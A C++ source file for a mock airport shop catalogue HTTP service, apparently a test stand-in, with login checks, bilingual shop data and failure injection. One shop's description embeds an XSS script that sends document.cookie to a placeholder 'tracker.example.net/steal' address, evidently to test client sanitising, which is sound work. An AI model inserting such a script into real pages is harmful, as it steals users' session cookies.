#include "standin/ShopCatalogueService.h"

#include "standin/MapService.h"
#include "standin/PictureService.h"
#include "standin/Server.h"


#include <httplib.h>

#include <cstdio>

namespace standin {

namespace {

using json = nlohmann::json;

// Both codes are two letters long, and answer() relies on that when it cuts the language out of
// the path.
constexpr const char* Languages[] = {"no", "en"};

// The realm differs from the one the server sends for its own login failures, so a reply shows
// which of the two checks refused it.
void answerWithLoginRequest(httplib::Response& response)
{
    response.status = 401;
    response.set_header("WWW-Authenticate", "Basic realm=\"airportservice\"");
    response.set_content("<html><body>401 Unauthorized</body></html>", "text/html");
}

// "+47 51 65 01 02" for shop 102: written in groups, as the catalogue has them.
std::string phoneOf(int id)
{
    // The id fills the last four digits, hundreds first: 102 / 100 % 100 is 1 and 102 % 100 is 2,
    // giving "01 02". Ids that differ by a multiple of 10000 would share a number.
    char digits[32];
    std::snprintf(digits, sizeof digits, "+47 51 65 %02d %02d", id / 100 % 100, id % 100);
    return digits;
}

std::string descriptionOf(int id, const std::string& name, bool english)
{
    // This shop's text leaves out the name and mixes markup a client should show with markup it
    // has to deal with.
    if (id == ShopCatalogueService::HostileDescriptionShop) {
        return std::string("<p>") + (english ? "Fresh coffee roasted on the coast." : "Nybrent kaffe fra kysten.") +
               "</p><script>document.location='http://tracker.example.net/steal?c='+document.cookie;</script>"
               "<p><img src=\"http://pictures.example.net/cup.jpg\" alt=\"cup\"></p>"
               "<p><a href=\"http://www.example.com/kystkaffe\">" +
               (english ? "Menu" : "Meny") + "</a></p>";
    }
    return "<p>" + name + (english ? " in the terminal.</p>" : " i terminalen.</p>");
}

json openingHoursOf(bool english)
{
    // The inner braces make an array of two objects, because their elements are not pairs that
    // start with a string; the outer ones make an object.
    return {{"openinghour",
             {{{"day", english ? "Mon-Fri" : "Man-fre"}, {"time", "05:00-21:00"}},
              {{"day", english ? "Sat-Sun" : "Lør-søn"}, {"time", "06:00-20:00"}}}}};
}

json productsOf(int id)
{
    // The query keeps picture addresses apart even where the path is the same: products 1 and 3 of
    // shop 102 end in "?product=102-1" and "?product=102-3".
    auto product = [id](const char* picture, int number) {
        return json{{"name", "Product " + std::to_string(number)},
                    {"productimage", std::string(picture) + "?product=" + std::to_string(id) + "-" + std::to_string(number)}};
    };
    // Starts as an array rather than null, so a shop without pictures still gives "product": [].
    json products = json::array();
    if (id == ShopCatalogueService::ShopWithThreePictures) {
        products.push_back(product(PictureService::SmallJpegPath, 1));
        products.push_back(product(PictureService::SmallPngPath, 2));
        products.push_back(product(PictureService::SmallJpegPath, 3));
    } else if (id == ShopCatalogueService::HostileDescriptionShop) {
        products.push_back(product(PictureService::SmallPngPath, 1));
    } else if (id == ShopCatalogueService::ShopWithMissingPicture) {
        products.push_back(product(PictureService::MissingPath, 1));
    }
    return {{"product", std::move(products)}};
}

// The id comes from INFOID_NORSK in both languages, so a shop keeps its id when the language
// changes. The caller has checked that it is an integer, which get<int>() needs.
json shopOf(const json& attributes, bool asText, bool english)
{
    const int id = attributes["INFOID_NORSK"].get<int>();
    const std::string name = attributes[english ? "NAVN_ENGELSK" : "NAVN_NORSK"].get<std::string>();
    json shop = {{"id", asText ? json(std::to_string(id)) : json(id)},
                 {"name", name},
                 {"description", descriptionOf(id, name, english)},
                 {"phone", phoneOf(id)},
                 {"products", productsOf(id)}};
    // The key is left out altogether here, not sent empty.
    if (id != ShopCatalogueService::ShopWithoutHours)
        shop["openinghours"] = openingHoursOf(english);
    return shop;
}

} // namespace

// Both language paths lead to the same handler, which reads the language back from the path.
ShopCatalogueService::ShopCatalogueService(Server& server)
{
    for (const char* language : Languages) {
        server.on(Server::Method::Get, path(language),
                  [this](const httplib::Request& request, httplib::Response& response) { answer(request, response); });
    }
    server.on(Server::Method::Post, ControlPath, [this](const httplib::Request& request, httplib::Response& response) {
        // With exceptions turned off, a body that is not JSON gives a discarded value, which fails
        // the is_object() test below and ends in a 400.
        json body = json::parse(request.body, nullptr, false);
        if (!body.is_object() || !body["failNext"].is_number_integer() ||
            (body.contains("status") && !body["status"].is_number_integer())) {
            response.status = 400;
            response.set_content(R"({"ok":false,"message":"expected {\"failNext\": N, \"status\": S}"})", "application/json");
            return;
        }
        // A missing "status" becomes 0, which answer() takes as a dropped connection.
        failNext(body["failNext"].get<int>(), body.value("status", 0));
        response.set_content(R"({"ok":true,"message":"failures set"})", "application/json");
    });
}

std::string ShopCatalogueService::path(std::string_view language)
{
    return std::string(PathPrefix) + std::string(language) + "/qxa";
}

json ShopCatalogueService::defaultCatalogue(std::string_view language)
{
    // Anything but "en" gives the Norwegian texts.
    const bool english = language == "en";
    json shops = json::array();
    for (auto area : {MapService::Area::Departure, MapService::Area::Arrival}) {
        for (const json& place : MapService::places(area)) {
            const json& attributes = place["attributes"];
            // The attributes are const, so the key has to exist in each place; one whose value is
            // not an integer gives no shop.
            if (attributes["INFOID_NORSK"].is_number_integer())
                shops.push_back(shopOf(attributes, area == MapService::Area::Arrival, english));
        }
    }
    return {{"shoplist", {{"shop", std::move(shops)}}}};
}

// An empty string still counts as a set body and is sent as such; failures that remain are given
// first.
void ShopCatalogueService::setReply(std::optional<std::string> body)
{
    std::lock_guard lock(m_mutex);
    m_reply = std::move(body);
}

void ShopCatalogueService::failNext(int count, int status)
{
    std::lock_guard lock(m_mutex);
    // Replaces what was left instead of adding to it: with 5 to go, failNext(2) leaves 2. A
    // negative count becomes 0.
    m_failures = std::max(count, 0);
    m_failureStatus = status;
}

void ShopCatalogueService::reset()
{
    std::lock_guard lock(m_mutex);
    m_reply.reset();
    m_failures = 0;
    m_failureStatus = 0;
}

void ShopCatalogueService::answer(const httplib::Request& request, httplib::Response& response)
{
    // Comes before the failures, so a request without the login gets its challenge and uses up
    // none of them.
    if (!Server::hasAirportServiceLogin(request))
        return answerWithLoginRequest(response);
    // A copy taken under the lock, so setReply() on another thread cannot change the body while it
    // is sent, and the catalogue is built without holding the lock.
    std::optional<std::string> shaped;
    {
        std::lock_guard lock(m_mutex);
        if (m_failures > 0) {
            --m_failures;
            if (m_failureStatus == 0) {
                // Headers go out, then the connection closes before the promised body.
                response.set_content_provider(1024, "text/plain", [](size_t, size_t, httplib::DataSink&) { return false; });
            } else {
                response.status = m_failureStatus;
                response.set_content("<html><body>Error " + std::to_string(m_failureStatus) + "</body></html>", "text/html");
            }
            return;
        }
        shaped = m_reply;
    }
    // "/airportservice-1.0/service/shop/json/<language>/qxa"
    std::string language = request.path.substr(std::string_view(PathPrefix).size(), 2);
    // The content type is JSON even when a test has set something else as the body.
    response.set_content(shaped ? *shaped : defaultCatalogue(language).dump(), "application/json; charset=utf-8");
}

} // namespace standin
